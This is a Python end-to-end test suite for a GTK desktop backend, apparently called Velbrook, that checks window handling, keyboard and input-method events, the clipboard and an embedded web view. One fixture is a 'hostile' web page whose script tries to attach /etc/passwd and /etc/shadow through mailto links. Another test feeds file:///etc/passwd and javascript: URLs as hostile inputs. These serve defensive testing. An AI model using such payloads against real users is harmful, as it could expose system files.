"""End to end: the GTK backend on a real X server (Xvfb + openbox), driven with xdotool through
the probe program (backend_probe.cpp), which prints what the backend hands to the class library.

Run by CTest (label e2e) with VELBROOK_PROBE set to the probe's path.
"""

import atexit
import http.server
import os
import shutil
import ssl
import subprocess
import sys
import threading
import time
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import velbrook_e2e as e2e  # noqa: E402

PROBE = os.environ.get("VELBROOK_PROBE", "")
BAR = (0, 166, 218)
BORDER = (128, 223, 255)
BACKGROUND = (238, 253, 255)
PAGE_MARK = (255, 0, 255)  # the lookup page's banner

session = None
site = None

# Sends itself to a mail address (with a file to attach) every 200 ms, reporting each try, and
# asks for a window of its own at once; its blue link is a mail address with a file to attach.
HOSTILE_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Hostile</title></head>
<body style="margin:0;background:#fff">
<a id="mail" href="mailto:victim@b.example?subject=hi&amp;attach=/etc/passwd&amp;body=x"
   style="display:block;height:60px;background:#0000ff">write to us</a>
<script>
  let tries = 0;
  window.open('mailto:popup@b.example?attach=/etc/shadow');
  setInterval(() => {
    tries += 1;
    fetch('/report?path=/hostile&hash=' + tries);
    location.href = 'mailto:spam@b.example?attach=/etc/passwd&n=' + tries;
  }, 200);
</script>
</body></html>
"""


def setUpModule():
    global session, site
    if not PROBE or not os.path.exists(PROBE):
        raise unittest.SkipTest("VELBROOK_PROBE does not name the probe program")
    session = e2e.Session(name="backend").__enter__()
    atexit.register(session.close)
    site = session.start_site()


def near(a, b, tolerance=8):
    return all(abs(x - y) <= tolerance for x, y in zip(a, b))


class ProbeTest(unittest.TestCase):
    caption = "Probe"
    place = (100, 120)

    def setUp(self):
        self.probe = session.start_program([PROBE, self.caption, str(self.place[0]), str(self.place[1])])
        self.probe.wait_line("ready")
        self.wid = session.find_window(self.caption)
        session.xdotool("windowactivate", "--sync", self.wid)
        self.probe.wait_line("focus 1")

    def tearDown(self):
        # The screen as the test left it, kept with the logs when the run fails.
        session.screenshot(f"end-{type(self).__name__}-{self._testMethodName}")
        session.stop_program(self.probe)
        # The next probe must not find this one's window.
        e2e.wait_until(lambda: not session.windows_named(self.caption), "the probe's window to go", 10)

    # -- helpers

    def geometry(self):
        return session.geometry(self.wid)

    def wait_geometry(self, expected, what):
        return e2e.wait_until(lambda: self.geometry() == expected, f"{what}: geometry {expected} "
                              f"(now {self.geometry()})")

    def drag(self, start, delta, steps=10):
        x, y = start
        session.xdotool("mousemove", x, y, "mousedown", 1)
        for i in range(1, steps + 1):
            session.xdotool("mousemove", x + delta[0] * i // steps, y + delta[1] * i // steps)
            time.sleep(0.02)
        session.xdotool("mouseup", 1)

    def events(self, mark, skip=("motion", "leave", "focus", "configured")):
        return [line for line in self.probe.since(mark) if not line.startswith(skip)]


class WindowTest(ProbeTest):
    caption = "Probe 探针 window"

    def test_undecorated_window_at_the_requested_place_and_size_with_its_caption(self):
        self.assertEqual(self.geometry(), (100, 120, 381, 179))
        # No frame: the window manager's frame is exactly the client.
        self.assertEqual(session.geometry(session.frame_of(self.wid)), (100, 120, 381, 179))
        self.assertEqual(session.window_title(self.wid), self.caption)
        hints = session.prop(self.wid, "_MOTIF_WM_HINTS").split(", ")
        self.assertEqual((int(hints[0], 16) & 2, int(hints[2], 16)), (2, 0), "decorations off")

        self.probe.wait_line(r"first-frame \d+")
        shot = session.screenshot("window")
        x, y = 100, 120
        self.assertEqual(shot.pixel(x + 10, y + 10), BAR)
        self.assertEqual(shot.pixel(x + 10, y + 179 - 5), BAR)
        self.assertEqual(shot.pixel(x + 100, y + 90), BACKGROUND)
        self.assertEqual(shot.pixel(x, y + 90), BORDER)
        self.assertEqual(shot.pixel(x + 380, y + 90), BORDER)
        self.assertNotEqual(shot.pixel(x - 1, y + 90), BORDER)
        self.assertNotEqual(shot.pixel(x + 381, y + 90), BORDER)

    def test_caption_drag_moves_and_edge_drags_resize(self):
        x, y, w, h = self.geometry()
        mark = self.probe.mark()
        self.drag((x + 200, y + 10), (50, 40))
        self.wait_geometry((x + 50, y + 40, w, h), "moved by the drag")
        self.assertIn("move-drag", self.probe.since(mark))

        x, y = x + 50, y + 40
        self.drag((x + w - 2, y + 90), (60, 0))
        self.wait_geometry((x, y, w + 60, h), "wider by the right-edge drag")
        self.drag((x + 1, y + h - 2), (-30, 40))
        self.wait_geometry((x - 30, y, w + 90, h + 40), "resized by the bottom-left corner")

        # Placed and shrunk back exactly.
        self.probe.send("bounds 300 200 381 179")
        self.wait_geometry((300, 200, 381, 179), "bounds set by the program")

    def test_maximize_and_restore_change_the_real_window(self):
        screen = session.screen
        mark = self.probe.mark()
        # New bounds and at once maximized (as the lookup turns into browser mode).
        self.probe.send("bounds 150 102 980 820")
        self.probe.send("maximize")
        self.wait_geometry((0, 0, *screen), "maximized")
        time.sleep(0.3)
        # Only the settled result is reported, never a step that the program has moved past.
        self.assertEqual([line for line in self.probe.since(mark) if line.startswith("configured")],
                         [f"configured 0 0 {screen[0]} {screen[1]}"])
        self.assertIn("MAXIMIZED_HORZ", session.prop(self.wid, "_NET_WM_STATE"))
        # Resize drags are refused while maximized.
        self.drag((screen[0] - 2, 300), (-100, 0))
        time.sleep(0.3)
        self.assertEqual(self.geometry(), (0, 0, *screen))
        mark2 = self.probe.mark()
        self.probe.send("restore")
        self.probe.send("bounds 100 120 381 179")
        self.wait_geometry((100, 120, 381, 179), "restored")
        time.sleep(0.3)
        self.assertEqual([line for line in self.probe.since(mark2) if line.startswith("configured")],
                         ["configured 100 120 381 179"])
        # The program's own requests are not reported back as the window manager's doing.
        self.assertFalse([line for line in self.probe.since(mark) if line.startswith("state")])

    def test_state_changes_made_by_the_window_manager_are_reported(self):
        mark = self.probe.mark()
        session.xdotool("key", "super+Up")  # openbox: toggle maximize
        self.probe.wait_line("state maximized", mark)
        self.wait_geometry((0, 0, *session.screen), "maximized by the window manager")
        session.xdotool("key", "super+Up")
        self.probe.wait_line("state normal", mark)
        session.xdotool("windowminimize", self.wid)
        self.probe.wait_line("state minimized", mark)
        self.probe.send("restore")
        e2e.wait_until(lambda: session.window_info(self.wid).get("Map State") == "IsViewable", "restored from minimized")
        self.assertEqual([line for line in self.probe.since(mark) if line.startswith("state")],
                         ["state maximized", "state normal", "state minimized"])

    def test_closing_from_the_window_manager_only_asks(self):
        mark = self.probe.mark()
        session.xdotool("key", "alt+F4")
        self.probe.wait_line("close", mark)
        time.sleep(0.3)
        self.assertEqual(session.window_info(self.wid).get("Map State"), "IsViewable")

    def test_a_scaled_display_gets_a_surface_of_its_device_pixels(self):
        scaled = session.start_program([PROBE, "Probe scaled", "100", "120"], {"GDK_SCALE": "2"})
        try:
            scaled.wait_line(r"first-frame \d+")
            wid = session.find_window("Probe scaled")
            self.assertEqual(session.geometry(wid), (200, 240, 762, 358))
            shot = session.screenshot("scaled")
            # The 1-pixel border is 2 device pixels, then the background at once; the top bar
            # (31 pixels) ends at device row 62 exactly.
            self.assertEqual([shot.pixel(200 + i, 240 + 200) for i in range(3)], [BORDER, BORDER, BACKGROUND])
            self.assertEqual([shot.pixel(200 + 100, 240 + 61 + i) for i in range(2)], [BAR, BACKGROUND])
            # The half-pixel mark at x 40 is one whole device pixel: the surface has the
            # display's resolution, not a 1x picture enlarged.
            self.assertEqual([shot.pixel(200 + 79 + i, 240 + 100) for i in range(3)],
                             [BACKGROUND, (0, 0, 0), BACKGROUND])
        finally:
            session.stop_program(scaled)

    def test_tooltip_shows_near_the_point_and_hides(self):
        self.probe.send("tooltip 20 60 提示文字")
        e2e.wait_until(lambda: near(session.screenshot().pixel(100 + 20 + 3, 120 + 60 + 3), (255, 255, 225), 2),
                       "the tooltip's colour at the point")
        self.probe.send("tooltip-hide")
        e2e.wait_until(lambda: session.screenshot().pixel(100 + 20 + 3, 120 + 60 + 3) == BACKGROUND,
                       "the tooltip to go")


class InputTest(ProbeTest):
    caption = "Probe input"

    def keys(self, *names):
        mark = self.probe.mark()
        session.xdotool("key", "--delay", 20, *names)
        self.probe.wait_line(r"keyup \d+ .*", mark)
        time.sleep(0.2)
        return self.events(mark)

    def test_keys_arrive_as_key_codes_then_characters_then_key_up(self):
        cases = [
            ("a", ["keydown 65 - 0061", "keyup 65 -"]),
            ("shift+a", ["keydown 16 s -", "keydown 65 s 0041", "keyup 16 -", "keyup 65 -"]),
            ("ctrl+b", ["keydown 17 c -", "keydown 66 c 0002", "keyup 17 -", "keyup 66 -"]),
            ("7", ["keydown 55 - 0037", "keyup 55 -"]),
            ("BackSpace", ["keydown 8 - 0008", "keyup 8 -"]),
            ("Delete", ["keydown 46 - -", "keyup 46 -"]),
            ("Return", ["keydown 13 - 000d", "keyup 13 -"]),
            ("KP_Enter", ["keydown 13 - 000d", "keyup 13 -"]),
            ("Escape", ["keydown 27 - 001b", "keyup 27 -"]),
            ("Tab", ["keydown 9 - 0009", "keyup 9 -"]),
            ("space", ["keydown 32 - 0020", "keyup 32 -"]),
            ("Insert", ["keydown 45 - -", "keyup 45 -"]),
            ("Home", ["keydown 36 - -", "keyup 36 -"]),
            ("Left", ["keydown 37 - -", "keyup 37 -"]),
            ("F5", ["keydown 116 - -", "keyup 116 -"]),
            ("Super_L", ["keydown 91 - -", "keyup 91 -"]),
            ("comma", ["keydown 188 - 002c", "keyup 188 -"]),
        ]
        for key, expected in cases:
            with self.subTest(key=key):
                self.assertEqual(self.keys(key), expected)

    def test_input_method_code_entry_arrives_as_process_key_and_commit(self):
        mark = self.probe.mark()
        session.xdotool("key", "--delay", 30, "ctrl+shift+u", "4", "e", "2", "d", "space")
        self.probe.wait_line("imecommit 4e2d", mark)
        self.probe.wait_line("keyup 32 -", mark)
        events = self.events(mark)
        downs = [line for line in events if line.startswith("keydown")]
        # Ctrl and Shift go down as themselves; U, the four digits and Space are the input
        # method's: 229 with no characters.
        self.assertEqual(downs[:2], ["keydown 17 c -", "keydown 16 sc -"])
        self.assertEqual([d.split()[1] for d in downs[2:]], ["229"] * 6)
        self.assertTrue(all(d.endswith(" -") for d in downs[2:]), downs)
        self.assertIn("imepreedit 0075,0034,0065,0032,0064 5", events)
        commit = events.index("imecommit 4e2d")
        self.assertIn("imepreedit - 0", events[:commit + 1] + events[commit + 1:commit + 2])

    def test_typed_characters_outside_the_keyboard_map_arrive_with_their_text(self):
        mark = self.probe.mark()
        session.xdotool("type", "--delay", 50, "卖家")
        self.probe.wait_line("keydown \\d+ - 5bb6", mark)
        self.probe.wait_line("keyup 231 -", self.probe.mark() - 1)
        time.sleep(0.2)
        self.assertEqual(self.events(mark)[:2], ["keydown 231 - 5356", "keyup 231 -"])

    def test_presses_count_double_clicks_and_leaving_ends_hover(self):
        x, y, w, h = self.geometry()
        mark = self.probe.mark()
        session.xdotool("mousemove", x + 100, y + 80, "click", "--repeat", 3, "--delay", 80, 1)
        session.xdotool("click", 3)
        self.probe.wait_line("release right .*", mark)
        presses = [line for line in self.events(mark) if line.startswith(("press", "release"))]
        self.assertEqual(presses, [
            "press left 100 80 1 l", "release left 100 80 -",
            "press left 100 80 2 ld", "release left 100 80 -",
            "press left 100 80 1 l", "release left 100 80 -",
            "press right 100 80 1 r", "release right 100 80 -",
        ])
        mark = self.probe.mark()
        session.xdotool("mousemove", x + 150, y + 90)
        self.probe.wait_line("motion 150 90 -", mark)
        session.xdotool("mousemove", x + w + 50, y + 90)
        self.probe.wait_line("leave", mark)

    def test_popup_menu_returns_the_chosen_item_or_none(self):
        for keys, answer in ((["Down", "Down", "Return"], 2), (["Escape"], -1)):
            with self.subTest(answer=answer):
                mark = self.probe.mark()
                self.probe.send("menu 40 60")
                time.sleep(0.5)
                session.xdotool("key", "--delay", 60, *keys)
                self.probe.wait_line(f"menu {answer}", mark)

    def test_loop_processes_once_per_idle_and_wakes_up_on_time(self):
        mark = self.probe.mark()
        self.probe.send("idle")
        self.probe.wait_line("pending", mark)
        time.sleep(0.3)
        self.assertEqual(self.probe.since(mark).count("pending"), 1, "three requests, one call")
        self.probe.send("wakeup 120")
        waited = int(self.probe.wait_line(r"processed (\d+)", mark).group(1))
        self.assertGreaterEqual(waited, 120)
        self.probe.send("screen")
        self.probe.wait_line(f"screen {session.screen[0]} {session.screen[1]}", mark)

    def test_clipboard_round_trip(self):
        mark = self.probe.mark()
        self.probe.send("clipboard-set 中文 text")
        self.probe.send("clipboard-get")
        self.probe.wait_line("clipboard 4e2d,6587,0020,0074,0065,0078,0074", mark)

    def test_clipboard_text_of_another_client_keeps_what_follows_a_nul_and_replaces_bad_utf8(self):
        session.own_clipboard(b"a\0b\xe4\xb8 c\xff\xe4\xb8\xad")
        mark = self.probe.mark()
        self.probe.send("clipboard-get")
        self.probe.wait_line("clipboard 0061,0000,0062,fffd,0020,0063,fffd,4e2d", mark)


class DesktopInputMethodTest(unittest.TestCase):
    """The desktop's asynchronous input method (ibus, pinyin), in a session of its own."""

    def test_each_answer_of_the_input_method_follows_a_process_key_and_unwanted_keys_come_once(self):
        with e2e.Session(name="backend-ime") as own:
            own.start_input_method("libpinyin")
            probe = own.start_program([PROBE, "Probe ime", "100", "120"])
            probe.wait_line("ready")
            own.xdotool("windowactivate", "--sync", own.find_window("Probe ime"))
            probe.wait_line("focus 1")
            own.use_input_method_engine()
            mark = probe.mark()
            own.xdotool("key", "--delay", 120, *"maijia")
            # Once the input method has answered every key, its candidate window is complete.
            def settled():
                answers = [line for line in probe.since(mark) if line.startswith("ime")]
                time.sleep(1)
                return answers and answers == [line for line in probe.since(mark) if line.startswith("ime")]

            e2e.wait_until(settled, "the input method to answer every key", 30)
            label = e2e.wait_until(lambda: next((l for l, t, _ in own.candidates() if t == "卖家"), None),
                                   "the candidate 卖家", 30)
            own.xdotool("key", label[0])
            probe.wait_line("imecommit 5356,5bb6", mark)
            own.xdotool("key", "Return")
            probe.wait_line("keyup 13 -", mark)
            events = [line for line in probe.since(mark) if line.startswith(("keydown", "imepreedit", "imecommit"))]
            # Every answer of the input method (pre-edits, the commit) comes after a key-down 229 of
            # its own, and no 229 comes without one; the letters and the digit arrive only so; the
            # pre-edit ends with the commit; Enter, unwanted by the input method, arrives once, as itself.
            for i, line in enumerate(events):
                if line.startswith("ime") and not events[i - 1].startswith("ime"):
                    self.assertEqual(events[i - 1], "keydown 229 - -", events)
                if line == "keydown 229 - -":
                    self.assertTrue(events[i + 1].startswith("ime"), events)
            self.assertGreaterEqual(events.count("keydown 229 - -"), 2, events)
            self.assertEqual([e for e in events if e.startswith("keydown") and e != "keydown 229 - -"],
                             ["keydown 13 - 000d"])
            # The pre-edit's end may come in the same turn of the loop as the commit or in a later
            # one (with a 229 of its own then).
            answers = [e for e in events if e != "keydown 229 - -"]
            self.assertEqual(answers[-3:], ["imecommit 5356,5bb6", "imepreedit - 0", "keydown 13 - 000d"])


class DesktopTest(ProbeTest):
    caption = "Probe desktop"

    def test_message_box_shows_caption_and_text_and_returns_on_enter_or_escape(self):
        # MB_OK (0): no icon; MB_ICONERROR ($10): the error icon.
        for key, kind in (("Return", 0), ("Escape", 0x10)):
            with self.subTest(key=key, kind=kind):
                mark = self.probe.mark()
                title = f"Velbrook 增强版 {key}"
                self.probe.send("wakeup 400")
                self.probe.send(f"messagebox {title}\t请先输入要查询的旺旺名\t{kind}")
                box = session.find_window(title)
                # The box runs a loop of its own, in which timers keep firing.
                self.probe.wait_line(r"processed \d+", mark)
                self.assertEqual(int(session.prop(box, "WM_TRANSIENT_FOR").split()[-1], 16), self.wid)
                bx, by, bw, bh = session.geometry(box)
                shot = session.screenshot(f"message-box-{key}")
                # The text: dark glyph pixels in the upper part of the box.
                dark = shot.count((bx, by, bw, bh // 2), lambda p: max(p) < 100)
                self.assertGreater(dark, 40)
                red = shot.count((bx, by, bw, bh), lambda p: p[0] > 170 and p[1] < 70 and p[2] < 70)
                self.assertEqual(red > 100, kind == 0x10, f"{red} red pixels")
                self.assertFalse([line for line in self.probe.since(mark) if line.startswith("messagebox")])
                session.xdotool("key", key)
                self.probe.wait_line("messagebox 1", mark)
                e2e.wait_until(lambda: not session.windows_named(title), "the message box to close")

    def test_open_hands_only_web_and_mail_addresses_to_the_default_browser(self):
        before = len(session.browser_opened())
        mark = self.probe.mark()
        wanted = ["https://www.velbrook.com/g/x/#username=卖家 a", "http://www.velbrook.com", "mailto:a@b.example"]
        for address in wanted + ["file:///etc/passwd", "javascript:alert(1)", "ftp://x.example/", "/usr/bin/xterm"]:
            self.probe.send(f"open {address}")
        e2e.wait_until(lambda: len([l for l in self.probe.since(mark) if l.startswith("open ")]) == 7, "7 answers")
        answers = [l for l in self.probe.since(mark) if l.startswith("open ")]
        self.assertEqual(answers, ["open 1"] * 3 + ["open 0"] * 4)
        e2e.wait_until(lambda: len(session.browser_opened()) >= before + 3, "the browser to record 3 addresses")
        time.sleep(0.5)
        self.assertEqual(sorted(session.browser_opened()[before:]), sorted(wanted))


class WebViewTest(ProbeTest):
    caption = "Probe web"

    def engine_processes(self, prefix="WebKit"):
        return [pid for pid in self.probe.descendants() if e2e.process_name(pid).startswith(prefix)]

    def web_area(self):
        x, y, w, h = self.geometry()
        return (x + 1, y + 31, w - 2, h - 53)

    def test_navigation_loads_the_page_with_the_exact_fragment_and_survives_crashes(self):
        time.sleep(0.5)
        self.assertFalse(self.engine_processes(), "no web engine process before a web view is wanted")
        before = len(site.reports)
        name = "卖家 a b"
        self.probe.send(f"navigate {site.address}/g/x/#username={name}")
        e2e.wait_until(lambda: len(site.reports) > before, "the page to report its fragment", 30)
        self.assertEqual(site.reports[before]["path"], "/g/x/")
        self.assertEqual(site.reports[before]["fragment"], "username=" + name)
        # The view sits inside the window between the bars, and shows the page.
        ax, ay, aw, ah = self.web_area()
        e2e.wait_until(lambda: session.screenshot("page").pixel(ax + 20, ay + 8) == PAGE_MARK, "the page on screen")
        # The web process runs in its sandbox (unless this machine cannot run one), and the
        # engine keeps its data in the program's own folders of the user's data and cache.
        if e2e.sandbox_works():
            self.assertTrue(self.engine_processes("bwrap"), "the web process is sandboxed")
        self.assertTrue(os.path.isdir(os.path.join(session.env["XDG_DATA_HOME"], "velbrook")) or
                        os.path.isdir(os.path.join(session.env["XDG_CACHE_HOME"], "velbrook")))

        # A crashed web process: the page comes back.
        for pid in self.engine_processes("WebKitWebProces"):
            e2e._kill(pid)
        e2e.wait_until(lambda: len(site.reports) > before + 1, "the page to come back after a crash", 30)
        self.assertEqual(site.reports[before + 1]["fragment"], "username=" + name)

        # A second crash: an error page, not a dead area.
        e2e.wait_until(lambda: self.engine_processes("WebKitWebProces"), "the new web process")
        for pid in self.engine_processes("WebKitWebProces"):
            e2e._kill(pid)

        def error_page_shown():
            shot = session.screenshot("error-page")
            area = self.web_area()
            return shot.count(area, lambda p: p == PAGE_MARK) == 0 and shot.count(area, lambda p: max(p) < 120) > 50

        e2e.wait_until(error_page_shown, "the error page", 30)
        self.assertEqual(len(site.reports), before + 2)

    def test_new_window_requests_go_to_the_default_browser(self):
        opened = len(session.browser_opened())
        before = len(site.reports)
        self.probe.send(f"navigate {site.address}/g/x/#username=link")
        e2e.wait_until(lambda: len(site.reports) > before, "the page", 30)
        ax, ay, aw, ah = self.web_area()

        def link_row():
            shot = session.screenshot("link")
            return next((y for y in range(ay, ay + ah) if shot.pixel(ax + 20, y) == (0, 255, 0)), None)

        y = e2e.wait_until(link_row, "the link on screen")
        session.xdotool("mousemove", ax + 20, y + 5, "click", 1)
        e2e.wait_until(lambda: len(session.browser_opened()) > opened, "the default browser to be asked")
        self.assertEqual(session.browser_opened()[opened:], [site.address + "/elsewhere?from=page"])
        time.sleep(0.5)
        self.assertEqual(len(site.reports), before + 1, "the view stayed on its page")

    def test_a_hostile_page_starts_the_mail_program_only_on_a_click_and_never_attaches_files(self):
        # The page sends itself to a mail address every 200 ms and opens one in a window
        # without being asked; only the click on its link starts the mail program, once.
        site.pages["/hostile"] = HOSTILE_PAGE
        opened = len(session.browser_opened())
        before = len(site.reports)
        self.probe.send(f"navigate {site.address}/hostile")
        e2e.wait_until(lambda: len(site.reports) > before, "the hostile page", 30)
        ax, ay, aw, ah = self.web_area()

        def link_row():
            shot = session.screenshot("hostile")
            return next((y for y in range(ay, ay + ah) if shot.pixel(ax + 20, y) == (0, 0, 255)), None)

        y = e2e.wait_until(link_row, "the mail link on screen")
        e2e.wait_until(lambda: len(site.reports) > before + 10, "the page's timer to run ten times", 30)
        self.assertEqual(session.browser_opened()[opened:], [], "nothing started without a click")

        # Two clicks a fifth of a second apart: one start, without the file to attach.
        session.xdotool("mousemove", ax + 20, y + 5, "click", "--repeat", 2, "--delay", 200, 1)
        e2e.wait_until(lambda: len(session.browser_opened()) > opened, "the mail program to be started")
        seen = len(site.reports)
        e2e.wait_until(lambda: len(site.reports) > seen + 10, "the page's timer to run ten times more", 30)
        self.assertEqual(session.browser_opened()[opened:], ["mailto:victim@b.example?subject=hi&body=x"])

    @unittest.skipUnless(shutil.which("openssl"), "openssl makes the test certificate")
    def test_certificate_errors_fail_the_load(self):
        tls = TlsSite(session.path("tls"))
        try:
            self.probe.send(f"navigate https://127.0.0.1:{tls.port}/g/x/#username=tls")
            e2e.wait_until(lambda: tls.refused, "the engine to refuse the certificate", 30)
            time.sleep(1)
            self.assertEqual(tls.requests, [], "nothing was requested over the untrusted connection")
        finally:
            tls.stop()


class TlsSite:
    """An https site with a self-signed certificate; records refused handshakes and requests."""

    def __init__(self, folder):
        os.makedirs(folder, exist_ok=True)
        cert, key = os.path.join(folder, "cert.pem"), os.path.join(folder, "key.pem")
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert,
                        "-days", "1", "-subj", "/CN=127.0.0.1"], check=True, stdout=subprocess.DEVNULL,
                       stderr=subprocess.DEVNULL)
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.load_cert_chain(cert, key)
        self.refused, self.requests = [], []
        owner = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def handle(self):
                try:
                    self.request.do_handshake()
                except (ssl.SSLError, OSError) as error:
                    owner.refused.append(str(error))
                    return
                super().handle()

            def do_GET(self):
                owner.requests.append(self.path)
                self.send_response(200)
                self.end_headers()
                self.wfile.write(b"<p>should not be seen</p>")

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.socket = context.wrap_socket(self.server.socket, server_side=True,
                                                 do_handshake_on_connect=False)
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


class NoDisplayTest(unittest.TestCase):
    def test_a_missing_display_is_a_clear_error(self):
        env = dict(session.env)
        for display, message in ((None, "Cannot open a display: DISPLAY is not set"),
                                 (":9999", "Cannot open a display: :9999")):
            with self.subTest(display=display):
                env.pop("DISPLAY", None)
                if display:
                    env["DISPLAY"] = display
                r = subprocess.run([PROBE, "x", "0", "0"], env=env, stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                                   timeout=20)
                self.assertEqual(r.returncode, 2)
                self.assertIn(message, r.stderr.decode())


if __name__ == "__main__":
    result = unittest.main(verbosity=2, exit=False).result
    if session:
        artifacts = os.environ.get("VELBROOK_E2E_ARTIFACTS")
        if artifacts and not result.wasSuccessful():
            session.save_artifacts(artifacts)
            print(f"screenshots and logs in {artifacts}")
        session.close()
    sys.exit(0 if result.wasSuccessful() and result.testsRun else 1)
